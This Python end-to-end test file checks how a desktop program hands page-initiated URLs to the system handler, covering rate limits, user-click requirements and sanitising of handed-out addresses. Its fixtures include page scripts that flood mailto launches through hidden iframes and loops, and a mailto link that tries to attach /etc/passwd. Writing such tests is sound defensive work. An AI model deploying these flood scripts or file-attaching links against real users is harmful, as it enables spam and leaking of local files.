"""What a page can make the program hand to the desktop's default handler (the recorder):
only with a user action in the window, or rarely, never in a flood, and only what the
desktop should get. Refusing a navigation leaves the page's own requests running."""

import time

import test_navigation as nav
from harness import E2ETestCase, Response, redirect

# How long a flood runs before its launches are counted.
FLOOD = 4.0

PAGE = """<!doctype html><meta charset="utf-8"><title>Hand-outs</title>
<script src="/__harness.js"></script>
<style>body {{ margin: 0 }} a, button {{ position: absolute; left: 20px; width: 300px;
 height: 40px; display: block; }}</style>
<button id="go" style="top: 20px">go</button>
<button id="ping" style="top: 80px" onclick="reportToHarness('ping', {{}})">ping</button>
{body}
<script>{script}</script>
"""


def page(body="", script=""):
    return PAGE.format(body=body, script=script)


# What a page does to the desktop, started at load or by the "go" button.
HIDDEN_MAIL_FRAMES = """
function flood() {
  for (let i = 0; i < 300; ++i) {
    const frame = document.createElement('iframe');
    frame.style.display = 'none';
    frame.src = 'mailto:frame' + i + '@outside.example';
    document.body.appendChild(frame);
  }
}"""
MAIL_LOOP = """
function flood() {
  let n = 0;
  setInterval(() => { location.href = 'mailto:loop@outside.example?n=' + n++; }, 20);
}"""
FLOOD_AFTER_LOAD = "\naddEventListener('load', () => setTimeout(flood, 100));"
WEB_LOOP = """
function flood() {
  let n = 0;
  // Slow enough for each navigation to reach the guard, in a content process of its own,
  // before the next one replaces it.
  setInterval(() => { location.href = 'https://outside.example/loop' + n++; }, 1000);
}"""


class HandOutTestCase(E2ETestCase):
    def start_on(self, content, program="tessaly"):
        """A fresh program (fresh limits) on `content`; returns it and its load report."""
        self.env.server.add_page("/inbox", content)
        app, load = self.start_and_load(program)
        self.addCleanup(app.kill)
        return app, load

    def launches_during(self, seconds, since_count=0):
        time.sleep(seconds)
        return self.env.recorded_urls()[since_count:]


class FloodTest(HandOutTestCase):
    def test_a_page_alone_gets_at_most_one_launch_per_ten_seconds(self):
        # (flood started once the page has loaded, the addresses it asks for, launches
        # allowed in FLOOD seconds)
        cases = [
            # Mail addresses need the user: the engine does not say which frame asked.
            ("hidden mail frames", HIDDEN_MAIL_FRAMES, "mailto:frame", 0),
            ("main-frame mail loop", MAIL_LOOP, "mailto:loop", 0),
            ("main-frame web loop", WEB_LOOP, "https://outside.example/loop", 1),
        ]
        for name, script, prefix, allowed in cases:
            with self.subTest(flood=name):
                app, _ = self.start_on(page(script=script + FLOOD_AFTER_LOAD))
                started = time.monotonic()
                time.sleep(FLOOD)
                launches = [u for u in self.env.recorded_urls() if u[0].startswith(prefix)]
                app.kill()
                print(f"{name}: {len(launches)} launches in {FLOOD} s", flush=True)
                self.assertEqual(len(launches), allowed, launches[:5])

    def test_a_user_action_lets_one_address_through_at_once(self):
        for name, script in (("hidden mail frames", HIDDEN_MAIL_FRAMES), ("mail loop", MAIL_LOOP)):
            with self.subTest(flood=name):
                # What an earlier case launched may still be arriving.
                time.sleep(nav.SETTLE)
                before = len(self.env.recorded_urls())
                app, load = self.start_on(page(script=script + "\ngo.onclick = flood;"))
                t0 = time.monotonic()
                app.click_element("go", load)
                first = self.env.wait_for_recorded(before + 1)[before]
                self.assertTrue(first[0].startswith("mailto:"), first)
                launches = self.launches_during(FLOOD, before)
                self.assertEqual(len(launches), 1, launches[:5])
                # The page is still there and answers.
                app.click_element("ping", load)
                self.env.server.wait_for_report("ping", since=t0)
                app.kill()

    def test_a_script_click_is_not_a_user_action(self):
        app, load = self.start_on(page(
            body='<a id="mail" style="top: 140px" href="mailto:scripted@outside.example">m</a>',
            script="setTimeout(() => document.getElementById('mail').click(), 300);"))
        self.assertEqual(self.launches_during(2.0), [])
        # The user's own click on the same link goes out.
        app.click_element("mail", load)
        self.assertEqual(self.env.wait_for_recorded(1), [["mailto:scripted@outside.example"]])


class HandedOutFormTest(HandOutTestCase):
    def test_what_leaves_the_program(self):
        long_address = "https://outside.example/" + "a" * 40000
        app, load = self.start_on(page(body=f"""
<a id="cred" style="top: 140px" href="https://user:secret@outside.example/cred?q#f">cred</a>
<a id="mail" style="top: 200px"
   href="mailto:a@outside.example?attach=/etc/passwd&amp;subject=Hi&amp;X-Mailer=x&amp;body=b">m</a>
<a id="long" style="top: 260px" href="{long_address}">long</a>
<a id="long-mail" style="top: 320px" href="mailto:a@outside.example?body={'b' * 40000}">lm</a>
"""))
        cases = [
            ("cred", ["https://outside.example/cred?q#f"]),
            ("mail", ["mailto:a@outside.example?subject=Hi&body=b"]),
            # Too long for the desktop: dropped, not shortened.
            ("long", None),
            ("long-mail", None),
        ]
        for element_id, expected in cases:
            with self.subTest(link=element_id):
                before = len(self.env.recorded_urls())
                t0 = time.monotonic()
                app.click_element(element_id, load)
                if expected is None:
                    self.assertEqual(self.launches_during(nav.SETTLE, before), [])
                else:
                    self.assertEqual(self.env.wait_for_recorded(before + 1)[before:], [expected])
                app.click_element("ping", load)
                self.env.server.wait_for_report("ping", since=t0)
        contacted = self.env.server.hosts_contacted()
        self.assertNotIn("outside.example", contacted)


SLOW = 3.0  # how long the service takes over the page's own requests

REQUESTS_IN_FLIGHT = """
const results = {};
function done(kind, outcome) {
  results[kind] = outcome;
  if (Object.keys(results).length === 3) reportToHarness('requests', results);
}
fetch('/slow/fetch', {method: 'POST', body: 'draft'}).then(r => r.text())
  .then(t => done('fetch', t), e => done('fetch', 'failed: ' + e));
const xhr = new XMLHttpRequest();
xhr.open('POST', '/slow/xhr');
xhr.onload = () => done('xhr', xhr.responseText);
xhr.onerror = xhr.onabort = () => done('xhr', 'failed');
xhr.send('upload');
const image = new Image();
image.onload = () => done('image', 'ok');
image.onerror = () => done('image', 'failed');
image.src = '/slow/image';
"""

PIXEL = bytes.fromhex("47494638396101000100800000000000ffffff21f90401000000002c00000000"
                      "010001000002024401003b")


class RequestsInFlightTest(HandOutTestCase):
    def test_refusing_a_navigation_leaves_the_pages_requests_running(self):
        def slow(body, content_type="text/plain"):
            def answer(_request):
                time.sleep(SLOW)
                return Response(body, content_type=content_type)
            return answer

        server = self.env.server
        server.add_page("/slow/fetch", slow(b"ok"))
        server.add_page("/slow/xhr", slow(b"ok"))
        server.add_page("/slow/image", slow(PIXEL, "image/gif"))
        server.add_page("/go-out", redirect("https://outside.example/redirected"))
        # (program, link clicked while the requests run, what is handed out). The engine
        # starts another site's page in a content process of its own, where stopping its
        # load touches nothing of the page; a host of the same site outside the domain
        # (the narrow profile's) stays in the page's own process.
        cases = [
            ("narrow_domain", "same-site", "https://help.tessaly.example/elsewhere"),
            ("narrow_domain", "same-site-redirect", "https://help.tessaly.example/redirected"),
            ("tessaly", "redirect", "https://outside.example/redirected"),
            ("tessaly", "out", "https://outside.example/away"),
            ("tessaly", "out-http", "http://outside.example/plain"),
            ("tessaly", "mail", "mailto:a@outside.example"),
        ]
        server.add_page("/go-sibling", redirect("https://help.tessaly.example/redirected"))
        for program, element_id, address in cases:
            with self.subTest(program=program, link=element_id):
                before = len(self.env.recorded_urls())
                app, load = self.start_on(page(body="""
<a id="out" style="top: 140px" href="https://outside.example/away">out</a>
<a id="out-http" style="top: 200px" href="http://outside.example/plain">out</a>
<a id="mail" style="top: 260px" href="mailto:a@outside.example">mail</a>
<a id="redirect" style="top: 320px" href="/go-out">redirect</a>
<a id="same-site" style="top: 380px" href="https://help.tessaly.example/elsewhere">sibling</a>
<a id="same-site-redirect" style="top: 440px" href="/go-sibling">sibling</a>
""", script=REQUESTS_IN_FLIGHT), program)
                for path in ("/slow/fetch", "/slow/xhr", "/slow/image"):
                    server.wait_for_request(path=path, method=None, since=app.started)
                t0 = time.monotonic()
                app.click_element(element_id, load)
                self.assertEqual(self.env.wait_for_recorded(before + 1)[before:], [[address]])
                report = server.wait_for_report("requests", since=app.started, timeout=SLOW + 10)
                print(f"{element_id}: {report['data']}", flush=True)
                self.assertEqual(report["data"], {"fetch": "ok", "xhr": "ok", "image": "ok"})
                app.click_element("ping", load)
                server.wait_for_report("ping", since=t0)
                app.kill()
